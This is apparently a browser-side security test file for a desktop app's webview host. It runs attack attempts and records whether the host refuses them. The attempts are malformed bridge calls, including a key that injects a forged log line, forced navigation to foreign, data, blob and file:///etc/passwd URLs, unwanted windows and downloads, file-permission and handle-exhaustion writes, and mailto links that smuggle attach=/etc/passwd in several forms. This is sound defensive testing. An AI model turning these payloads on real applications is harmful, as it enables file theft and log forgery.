// Attacks the host from its own page and from frames inside it, then reports what each attack
// got. The page must still be here, in the app's origin, to report at all.
import {
  afterClick, host, invoke, makeRecorder, plan as readPlan, report, sandboxedFrame, sleep, stays as staysOn, submitForm,
} from './report.js';

const { results, record } = makeRecorder();

// A call text of the page's own making, straight to the host's relay: what the host answered.
let nextCall = 1e9;
function answerOf(call) {
  return new Promise((resolve) => {
    const id = nextCall++;
    const onAnswer = (e) => {
      if (typeof e.detail !== 'string' || !e.detail.startsWith(`${id}:`)) return;
      window.removeEventListener('vellumry:answer', onAnswer, true);
      const kind = e.detail[String(id).length + 1];
      const body = e.detail.slice(String(id).length + 2);
      resolve(kind === 'v' ? 'answered ' + body : body);
    };
    window.addEventListener('vellumry:answer', onAnswer, true);
    window.dispatchEvent(new CustomEvent('vellumry:call', { detail: `${id}:${call}` }));
  });
}

// Calls of every wrong shape; one key plants a line of its own, should the log take it verbatim.
function malformedCalls() {
  return [
    '{"cmd":5}',
    '{"cmd":""}',
    '{"args":{}}',
    '{"cmd":"app:name","args":"x"}',
    '{"cmd":"app:name","args":[1]}',
    '{"cmd":"app:name","extra":true}',
    '{"cmd":"app:name","token":"guess"}',
    JSON.stringify({ cmd: 'app:name', ['x\nvellumry: refused the window\'s navigation to https://planted.example/']: 1 }),
    '"app:name"',
    '42',
    'null',
    '["app:name"]',
    'not json at all',
  ];
}

// A sandboxed frame looks for the host's channel: it has none.
const FRAME_MESSAGES = `
  const h = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.vellumry;
  parent.postMessage({ webkit: typeof window.webkit, channel: typeof h, bridge: typeof window.__VELLUMRY__ }, '*');
`;

const stays = (name, start) => staysOn(record, name, start);
const submit = (method, action, fields) => submitForm(method, action, fields);

function clickDownload(name, href) {
  const a = document.createElement('a');
  a.download = name;
  a.href = href;
  document.body.append(a);
  a.click();
  a.remove();
}

async function navigationAttacks(foreign) {
  const away = (via) => `${foreign}/foreign?via=${via}`;
  // a public address: the system's browser takes it after a click (a local one it never does)
  const handed = (via) => `https://example.org/away?via=${via}`;
  await stays('nav-href', () => { window.location.href = away('href'); });
  await stays('nav-replace', () => window.location.replace(away('replace')));
  await stays('nav-from-frame', () =>
    sandboxedFrame(`top.location.href = ${JSON.stringify(away('frame'))};`, 'allow-scripts allow-top-navigation'));
  await stays('nav-form-get', () => submit('get', `${foreign}/foreign`, { via: 'form-get' }));
  await stays('nav-form-post', () => submit('post', away('form-post'), { secret: 'from the page' }));
  await stays('nav-meta-refresh', () => {
    const meta = document.createElement('meta');
    meta.httpEquiv = 'refresh';
    meta.content = `0;url=${away('meta')}`;
    document.head.append(meta);
  });
  await stays('nav-data', () => { window.location.href = 'data:text/html,<h1>foreign</h1>'; });
  await stays('nav-blob', () => {
    window.location.href = URL.createObjectURL(new Blob(['<h1>foreign</h1>'], { type: 'text/html' }));
  });
  await stays('nav-about-blank', () => { window.location.href = 'about:blank'; });
  await stays('nav-file', () => { window.location.href = 'file:///etc/passwd'; });
  await record('new-window', () => window.open(away('open')) === null);
  // A click of the author's (the test clicks the window) on a link the page keeps from the opener's
  // click script: the webview's own request for a new window.
  await record('new-window-click', () => new Promise((resolve) => {
    const before = window.location.href;
    const a = document.createElement('a');
    a.target = '_blank';
    a.href = handed('click');
    a.textContent = 'new window';
    a.style.cssText = 'position:fixed;inset:0;display:block;background:#eee';
    a.addEventListener('click', (e) => {
      e.stopPropagation();
      setTimeout(() => {
        a.remove();
        resolve(window.location.href === before);
      }, 500);
    });
    document.body.append(a);
    console.log('attack: click the window (1)');
  }));
  // a click's handler opens two windows; the host hands on the first only
  await record('window-open-click', () => afterClick(2, () => [window.open(handed('open-click')), window.open(handed('open-again'))]));
  await stays('download-blob', () => clickDownload('dropped-blob.txt', URL.createObjectURL(new Blob(['dropped']))));
  await stays('download-data', () => clickDownload('dropped-data.txt', 'data:text/plain,dropped'));
  await record('download-asset', () => new Promise((resolve) => {
    window.addEventListener('vellumry:download-refused', (e) => resolve(e.detail), { once: true });
    clickDownload('dropped-asset.js', '/app/attack.js');
  }));
}

// A document of the table in a frame: what its script reported, or "did not run" once the frame
// has loaded and a message posted after that has come back (a message the frame posted while it
// ran would have arrived first).
function framed(src) {
  return new Promise((resolve) => {
    const frame = document.createElement('iframe');
    const flush = `loaded ${src}`;
    let result = 'did not run';
    const onMessage = (e) => {
      if (e.source === frame.contentWindow && e.data && e.data.probe) result = e.data.result;
      if (e.source !== window || e.data !== flush) return;
      window.removeEventListener('message', onMessage);
      frame.remove();
      resolve(result);
    };
    window.addEventListener('message', onMessage);
    frame.addEventListener('load', () => window.postMessage(flush, '*'));
    frame.src = src;
    document.body.append(frame);
  });
}

async function served(path) {
  const r = await fetch(path);
  return { type: r.headers.get('content-type'), policy: r.headers.get('content-security-policy') };
}

async function main() {
  const plan = await readPlan();
  await record('malformed-top', () => Promise.all(malformedCalls().map(answerOf)));
  await record('oversized-top', () => answerOf(JSON.stringify({ cmd: 'clipboard:write_text', args: { text: 'x'.repeat(17 << 20) } })));
  await record('malformed-frame', () => sandboxedFrame(FRAME_MESSAGES));
  await record('still-answering', () => invoke('app:name'));
  await navigationAttacks(plan.foreign);
  const bytes = (text) => new TextEncoder().encode(text);
  await record('fs-hard-link', () => host.fs.writeFile(`${plan.downloads}/planted.txt`, bytes('changed')));
  await record('fs-mode', () => host.fs.writeFile(`${plan.downloads}/mode.txt`, bytes('x'), { mode: 0o777 }));
  await record('fs-handles', async () => {
    for (let i = 0; i < 70; i++) {
      const rid = await host.fs.open(`${plan.downloads}/part-${i}.txt`, { write: true, create: true });
      await host.fs.write(rid, bytes('part'), { close: true });
    }
    const held = [];
    let refusal = null;
    try {
      while (held.length < 100) held.push(await host.fs.open(`${plan.downloads}/held.txt`, { write: true, create: true }));
    } catch (e) {
      refusal = e.message;
    }
    await Promise.all(held.map((rid) => host.fs.close(rid)));
    await host.fs.close(await host.fs.open(`${plan.downloads}/held.txt`, { write: true }));
    return { held: held.length, refusal };
  });
  // each address the opener takes follows a click of the author's
  await record('opener-mail', () => afterClick(3, () => host.opener.openUrl('mailto:author@example.org?subject=Hi&attach=/etc/passwd&body=x')));
  await record('opener-user', () => host.opener.openUrl('https://user:pw@example.org/'));
  const forms = [
    'mailto:author@example.org?subject=one&+attach=/etc/passwd',
    'mailto:author@example.org?subject=two&a=1;attach=/etc/passwd',
    'mailto:author@example.org?subject=three&amp;attach=/etc/passwd',
    'mailto:author@example.org?subject=four#?attach=/etc/passwd',
  ];
  await record('opener-mail-forms', async () => {
    const answers = [];
    for (const [i, url] of forms.entries()) answers.push(await afterClick(4 + i, () => host.opener.openUrl(url)));
    return answers;
  });
  await record('fs-executable', () => host.fs.writeFile(`${plan.downloads}/tool.sh`, bytes('echo rewritten\n')));
  await record('clipboard-nul', () => host.clipboard.writeText('before\u0000after'));

  // documents of the table that are not its pages run no script, framed or as the window's
  const writer = (name) => `/app/writer.svg?path=${encodeURIComponent(`${plan.downloads}/${name}`)}`;
  await record('untyped-document', () => framed('/app/untyped'));
  await record('svg-document', () => framed('/app/drawing.svg'));
  await record('svg-writer-framed', () => framed(writer('svg-framed.txt')));
  await stays('svg-writer-top', () => { window.location.href = writer('svg-top.txt'); });
  await stays('untyped-top', () => { window.location.href = '/app/untyped'; });
  await record('served', async () => ({
    page: await served('/app/attack.html'),
    script: await served('/app/attack.js'),
    untyped: await served('/app/untyped'),
    svg: await served('/app/drawing.svg'),
    redirects: await served('/_redirects'),
    robots: await served('/robots.txt'),
  }));

  await sleep(1000);  // a navigation that went through would land by now
  await record('location', () => window.location.href);
  await report(results);
  document.getElementById('status').textContent = 'Attacks reported';
}

main().catch((e) => console.log('attack test failed: ' + e));
